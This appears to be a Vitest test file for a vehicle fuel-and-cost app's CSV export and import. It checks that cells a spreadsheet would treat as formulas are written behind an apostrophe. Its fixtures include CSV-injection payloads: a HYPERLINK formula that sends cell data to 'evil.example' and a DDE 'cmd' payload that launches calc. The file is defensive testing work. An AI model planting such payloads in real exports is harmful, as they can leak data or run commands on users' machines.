import Papa from 'papaparse';
import { beforeEach, describe, expect, it } from 'vitest';
import { CSV_HEADER, KOSZTY_CSV_HEADER, writeCsv, writeKosztyCsv } from './csvWrite';
import { defaultChoices, planImport } from './csvPlan';
import { Kopia } from '../Kopia';
import { freshDb, type TestDb } from '../../testing/db';

// A text a spreadsheet would take for a formula goes out behind an apostrophe, so that opening the
// file shows it instead of running it; our own import takes that apostrophe off again.
const TEXTS: [text: string, cell: string][] = [
  // hostile: the cell as written
  ['=1+2', "'=1+2"],
  ['=HYPERLINK("http://evil.example/?x="&A1,"Click")', '\'=HYPERLINK("http://evil.example/?x="&A1,"Click")'],
  ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
  ['-2+3', "'-2+3"],
  ['@SUM(1+1)', "'@SUM(1+1)"],
  ['\tTab first', "'\tTab first"],
  ['\rreturn first', "'\rreturn first"],
  // the user's own apostrophe before such a text: one more goes in front, so that it comes back
  ["'=1+2", "''=1+2"],
  // harmless: as they are
  ['Golf', 'Golf'],
  ["'quoted by me", "'quoted by me"],
  ['a=b-c+d@e', 'a=b-c+d@e'],
  ['Orlen, "A4"', 'Orlen, "A4"'],
];

/** The data rows of a written file as cells, the header left out. */
const cellsOf = (text: string): string[][] => Papa.parse<string[]>(text.replace(/\r\n$/, '')).data.slice(1);

describe('texts a spreadsheet would run, in our CSV export', () => {
  const units = { dlugosc: 'km', pojemnosc: 'l', waluta: 'PLN' };
  const auta = TEXTS.map(([text], i) => ({ id: i + 1, nazwa: text }));

  it('the refuellings file writes them behind an apostrophe in the vehicle and the note; numbers as they are', () => {
    const tankowania = TEXTS.map(([text], i) => ({
      id: i + 1, data: `2024-01-${String(i + 1).padStart(2, '0')}`, przebieg: 1000 + i, ilosc: 40.5, cena: 6.49, spalanie: '',
      r: 0, f: 1, pominiete: 0, notatka: text, id_auto: i + 1,
    }));
    const rows = cellsOf(writeCsv({ auta, tankowania, units }));
    const at = (name: string) => CSV_HEADER.indexOf(name);
    expect(rows.map((r) => [r[at('vehicle')], r[at('note')]])).toEqual(TEXTS.map(([, cell]) => [cell, cell]));
    expect(rows.map((r) => [r[at('odometer')], r[at('amount')], r[at('price_per_unit')], r[at('total_cost')]]))
      .toEqual(TEXTS.map((_t, i) => [String(1000 + i), '40.5', '6.49', '262.85']));
  });

  it('the costs file writes them behind an apostrophe in the vehicle and the note; numbers as they are', () => {
    const koszty = TEXTS.map(([text], i) => ({
      id: i + 1, data: `2024-01-${String(i + 1).padStart(2, '0')}`, przebieg: i === 0 ? '' : 500 + i, kategoria: 'serwis', kwota: 12.5,
      notatka: text, id_auto: i + 1,
    }));
    const rows = cellsOf(writeKosztyCsv({ auta, koszty, waluta: 'PLN', lang: 'pl' }));
    const at = (name: string) => KOSZTY_CSV_HEADER.indexOf(name);
    expect(rows.map((r) => [r[at('vehicle')], r[at('note')]])).toEqual(TEXTS.map(([, cell]) => [cell, cell]));
    expect(rows.map((r) => [r[at('odometer')], r[at('amount')]])).toEqual(TEXTS.map((_t, i) => [i === 0 ? '' : String(500 + i), '12.5']));
  });

  it('a currency of the user\'s own naming is a text like any other', () => {
    const rows = cellsOf(writeCsv({ auta: [{ id: 1, nazwa: 'Golf' }], tankowania: [{ id: 1, data: '2024-01-01', przebieg: 1, ilosc: 1, id_auto: 1 }], units: { ...units, waluta: '=X' } }));
    expect(rows[0]?.[CSV_HEADER.indexOf('currency')]).toBe("'=X");
  });
});

describe('texts a spreadsheet would run, exported and imported again', () => {
  let db: TestDb;
  beforeEach(async () => {
    db = await freshDb();
    for (const [i, [text]] of TEXTS.entries()) {
      await db.run('INSERT INTO auto (nazwa, opis, aktywny, synchro) VALUES (?, \'\', ?, 0)', [text, i === 0 ? 1 : 0]);
      await db.run("INSERT INTO tankowanie (data, przebieg, ilosc, cena, spalanie, r, f, pominiete, notatka, id_auto) VALUES ('2024-01-05', 1000, 40, 6.49, '', 0, 1, 0, ?, ?)", [text, i + 1]);
      await db.run("INSERT INTO koszt (id_auto, data, przebieg, kategoria, kwota, notatka) VALUES (?, '2024-01-06', 1000, 'serwis', 99, ?)", [i + 1, text]);
    }
  });

  /** Imports the file into the database opened last, each vehicle of it as a new one. */
  async function imported(text: string): Promise<void> {
    const read = await Kopia.readCsvFile(new Blob([text]));
    if (!read.ok) throw new Error(JSON.stringify(read));
    const ctx = { units: { dlugosc: 'km', pojemnosc: 'l' }, aktywny: null, fileName: 'odoleo.csv' };
    const plan = planImport(read.read, defaultChoices(read.read, ctx), ctx);
    expect(plan.refused).toEqual([]);
    await Kopia.runImport(plan.targets, () => undefined);
  }

  it.each([
    ['the refuellings file', () => Kopia.csvFile(null), 'SELECT a.nazwa, t.notatka FROM tankowanie t JOIN auto a ON a.id = t.id_auto ORDER BY a.id'],
    ['the costs file', async () => Kopia.csvKosztyFile(null), 'SELECT a.nazwa, k.notatka FROM koszt k JOIN auto a ON a.id = k.id_auto ORDER BY a.id'],
  ])('%s gives back the same vehicles\' names and notes', async (_name, file, select) => {
    const exported = await file();
    if (!exported) throw new Error('no file');
    const fresh = await freshDb();
    await imported(exported.text);
    expect(await fresh.query(select)).toEqual(TEXTS.map(([text]) => ({ nazwa: text, notatka: text })));
  });
});
